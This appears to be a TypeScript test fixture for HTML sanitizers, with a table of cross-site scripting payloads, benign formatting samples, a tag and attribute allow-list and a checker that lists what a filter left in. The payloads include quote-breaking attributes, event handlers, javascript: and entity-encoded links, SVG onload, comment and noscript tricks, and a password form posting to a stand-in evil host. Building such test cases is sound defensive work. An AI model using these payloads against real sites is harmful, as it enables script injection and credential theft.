// One table of hostile and harmless HTML for both HTML filters: the app's (drawn and edited rich
// text) and the platform's (stored posts). Each side runs its own filter over the same cases and
// reads the result as a browser would, with a parser.
import type { ChildNode } from "domhandler";
import { parseDocument } from "htmlparser2";

/**
 * `values` and `text` are written decoded, so they compare directly with what `attributeValues`
 * and `readerText` return. The case with `&quot;` in its alt text therefore expects a plain double
 * quote.
 */
export interface HostileHtmlCase {
  /** What the payload tries. */
  attack: string;
  html: string;
  /** Attribute values that must come out whole, as values of their own attribute (decoded). */
  values?: Readonly<Record<string, string>>;
  /** The text a reader sees afterwards (entities decoded), when it matters. */
  text?: string;
}

/**
 * The quote cases test how a filter writes attributes back. In the first one the whole of `"
 * onerror="alert(1)` is a single alt value, held in single quotes. Written back in double quotes
 * without escaping, it would end at once and leave a real `onerror` attribute behind; `values`
 * then no longer matches.
 */
export const HOSTILE_HTML: readonly HostileHtmlCase[] = [
  {
    attack: "a quote in an alt text",
    html: `<img alt='" onerror="alert(1)' src="https://cdn.example/a.png">`,
    values: { alt: '" onerror="alert(1)' },
  },
  {
    attack: "a quote in a title",
    html: `<a title='" onmouseover="alert(1)' href="https://example.com">x</a>`,
    values: { title: '" onmouseover="alert(1)' },
  },
  {
    attack: "an encoded quote in a value",
    html: '<img src="https://cdn.example/a.png" alt="&quot; onerror=&quot;alert(1)">',
    values: { alt: '" onerror="alert(1)' },
  },
  {
    attack: "a quote in a link",
    html: `<a href='https://example.com/"onclick="alert(1)'>x</a>`,
    values: { href: 'https://example.com/"onclick="alert(1)' },
  },
  { attack: "a quote in an unquoted value", html: '<img src="https://cdn.example/a.png" alt=x"onerror="alert(1)>' },
  {
    attack: "handlers on kept tags",
    html: '<p onclick="steal()"><b onmouseover="alert(1)">bold</b></p>',
    text: "bold",
  },
  { attack: "an unquoted handler", html: "<img src=x onerror=alert(1)>" },
  { attack: "an upper-case handler", html: '<IMG SRC="https://cdn.example/a.png" ONERROR="alert(1)">' },
  {
    attack: "handlers after slashes",
    html: '<b/onmouseover=alert(1)>x</b><img/src="https://cdn.example/a.png"/onerror=alert(1)>',
  },
  {
    attack: "a script between paragraphs",
    html: "<p>before</p><script>alert(1)</script><p>after</p>",
    text: "beforeafter",
  },
  { attack: "an external script", html: '<script src="https://evil.example/x.js"></script>ok', text: "ok" },
  { attack: "a script tag split around another", html: "<scr<script>ipt>alert(1)</script>" },
  {
    attack: "frames",
    html: '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>ok',
    text: "ok",
  },
  { attack: "a javascript: link", html: '<a href="javascript:alert(1)">x</a>', text: "x" },
  { attack: "a javascript: link in mixed case after spaces", html: '<a href="  JaVaScRiPt:alert(1)">x</a>' },
  {
    attack: "javascript: written with entities",
    html: '<a href="&#106;avascript:alert(1)">a</a><a href="&#x6A;avascript&colon;alert(1)">b</a><a href="java&Tab;script:alert(1)">c</a>',
  },
  { attack: "a data: link", html: '<a href="data:text/html,<script>alert(1)</script>">x</a>' },
  { attack: "a vbscript: link", html: '<a href="vbscript:msgbox(1)">x</a>' },
  { attack: "an image of a data: SVG", html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' },
  {
    attack: "SVG with handlers and links",
    html: '<svg onload=alert(1)><a xlink:href="javascript:alert(1)">x</a></svg>',
  },
  { attack: "a style with a script address", html: '<p style="background:url(javascript:alert(1))">x</p>' },
  { attack: "a comment hiding a tag", html: '<!--<img src="--><img src=x onerror=alert(1)>-->' },
  { attack: "a raw-text element hiding a tag", html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
  {
    attack: "forms, meta, base, objects and styles",
    html: '<form action="https://evil.example"><input name="password"></form><meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/"><object data="https://evil.example/x"></object><embed src="https://evil.example/x"><link rel="stylesheet" href="https://evil.example/x.css">',
  },
  {
    attack: "an escaped tag stays text",
    html: "<p>&lt;img src=x onerror=alert(1)&gt;</p>",
    text: "<img src=x onerror=alert(1)>",
  },
  {
    attack: "escaped text alone stays text",
    html: "&lt;script&gt;alert(1)&lt;/script&gt;",
    text: "<script>alert(1)</script>",
  },
];

/** What the editors write and the filters must keep as it is (the second form when it changes). */
export const FORMATTING_HTML: readonly { name: string; html: string; kept?: string }[] = [
  {
    name: "bold, italic and underline",
    html: "<p><b>bold</b> <i>italic</i> <u>underlined</u> <strong>strong</strong> <em>emphasis</em></p>",
  },
  {
    name: "links with their titles",
    html: '<a href="https://example.com/a?b=1&amp;c=2" title="Tom &amp; &quot;Jerry&quot;">link</a> <a href="mailto:team@example.com">mail</a> <a href="tel:+441234567">call</a>',
  },
  { name: "lists", html: '<ul><li>one</li><li>two</li></ul><ol start="3"><li>three</li></ol>' },
  {
    name: "line breaks",
    html: "<div>line one<br>line two</div><div><br></div><p>a<br/>b</p>",
    kept: "<div>line one<br>line two</div><div><br></div><p>a<br />b</p>",
  },
  { name: "headings and quotes", html: "<h2>Heading</h2><blockquote>quoted</blockquote>" },
  {
    name: "an image with its text",
    html: '<img src="https://cdn.example/a.png" alt="Café &amp; crème" width="320" height="200">',
  },
  { name: "entities in text", html: "<p>Tom &amp; Jerry &lt;3&nbsp;&copy; 😀</p>" },
];

/**
 * A tag that is not listed here may carry no attributes at all, so a `style` on a `p` is an
 * offence. Names must be in lower case, as the parser delivers them.
 */
const FORMATTING_ATTRIBUTES: Readonly<Record<string, readonly string[]>> = {
  a: ["href", "title"],
  img: ["src", "alt", "width", "height"],
  video: ["src", "poster", "width", "height"],
  source: ["src", "type"],
  ol: ["start"],
};
/**
 * The two spreads merely group the names, inline tags first and then blocks and media; together
 * they form one flat set. A new tag that needs attributes must also get an entry in the table
 * above.
 */
const FORMATTING_TAGS = new Set([
  ...[
    "a",
    "b",
    "strong",
    "i",
    "em",
    "u",
    "s",
    "strike",
    "del",
    "ins",
    "big",
    "small",
    "sub",
    "sup",
    "span",
    "code",
    "mark",
    "font",
  ],
  ...[
    "p",
    "div",
    "br",
    "hr",
    "ul",
    "ol",
    "li",
    "h1",
    "h2",
    "h3",
    "h4",
    "h5",
    "h6",
    "blockquote",
    "pre",
    "img",
    "video",
    "source",
  ],
]);
/**
 * Anchored at the start, so leading spaces, a relative address or an unlisted scheme does not
 * match, while `HTTPS:` in capitals does.
 */
const SAFE_LINK = /^(https?:|mailto:|tel:)/i;
/**
 * Narrower than the link pattern: the two slashes are required, and `mailto:`, `tel:` and `data:`
 * addresses fail.
 */
const SAFE_MEDIA = /^https?:\/\//i;

/**
 * Goes depth first in document order, each node before its children. `readerText` depends on this
 * order to put the text together as it is read. Nodes without children, such as text and comments,
 * end the descent.
 */
function walk(nodes: readonly ChildNode[], visit: (node: ChildNode) => void): void {
  for (const node of nodes) {
    visit(node);
    if ("children" in node) walk(node.children, visit);
  }
}

/**
 * The options bring different spellings to one form before the checks run: `&#106;avascript:` is
 * tested as `javascript:`, and `ONERROR` is found as `onerror`.
 */
const parse = (html: string) =>
  parseDocument(html, { decodeEntities: true, lowerCaseTags: true, lowerCaseAttributeNames: true }).children;

/**
 * Everything in filtered HTML that is more than formatting: other elements, comments, handlers,
 * other attributes, links of other schemes, media from other than web addresses. Empty when clean.
 */
export function formattingOffences(html: string): string[] {
  const offences: string[] = [];
  walk(parse(html), (node) => {
    // Text is never an offence, whatever it says, so an escaped tag such as `&lt;img&gt;` passes
    // as the characters it shows.
    if (node.type === "text") return;
    // The parser gives script and style elements node types of their own, so they are reported
    // here along with comments, as in `a script node`. Their attributes are not looked at.
    if (node.type !== "tag") {
      offences.push(`a ${node.type} node`);
      return;
    }
    // There is no return after an unknown tag, so its attributes are reported too: `<svg
    // onload=alert(1)>` gives both `<svg>` and `svg[onload]`.
    if (!FORMATTING_TAGS.has(node.name)) offences.push(`<${node.name}>`);
    for (const [name, value] of Object.entries(node.attribs)) {
      // An attribute adds at most one offence, as the address checks run just for permitted names.
      // For `<img src=x onerror=alert(1)>` the list is `img[src=x]`, `img[onerror]`. An empty
      // address is accepted, so a filter may blank a value instead of removing the attribute.
      if (!(FORMATTING_ATTRIBUTES[node.name] ?? []).includes(name)) offences.push(`${node.name}[${name}]`);
      else if (name === "href" && value !== "" && !SAFE_LINK.test(value)) offences.push(`${node.name}[href=${value}]`);
      else if ((name === "src" || name === "poster") && value !== "" && !SAFE_MEDIA.test(value))
        offences.push(`${node.name}[${name}=${value}]`);
    }
  });
  return offences;
}

/** The attribute values of every element, decoded (a later element's value wins). */
export function attributeValues(html: string): Record<string, string> {
  const values: Record<string, string> = {};
  walk(parse(html), (node) => {
    // Attributes of different elements share one flat record, so a case should not expect two
    // values under the same name. Script and style elements have other node types and are left
    // out.
    if (node.type === "tag") Object.assign(values, node.attribs);
  });
  return values;
}

/** The text a reader sees, entities decoded. */
export function readerText(html: string): string {
  let text = "";
  walk(parse(html), (node) => {
    // Pieces are joined without separators, which is why two paragraphs read `beforeafter`. The
    // content of a script element is a text node as well: if a filter kept the script in that
    // case, the result would be `beforealert(1)after`.
    if (node.type === "text") text += node.data;
  });
  return text;
}
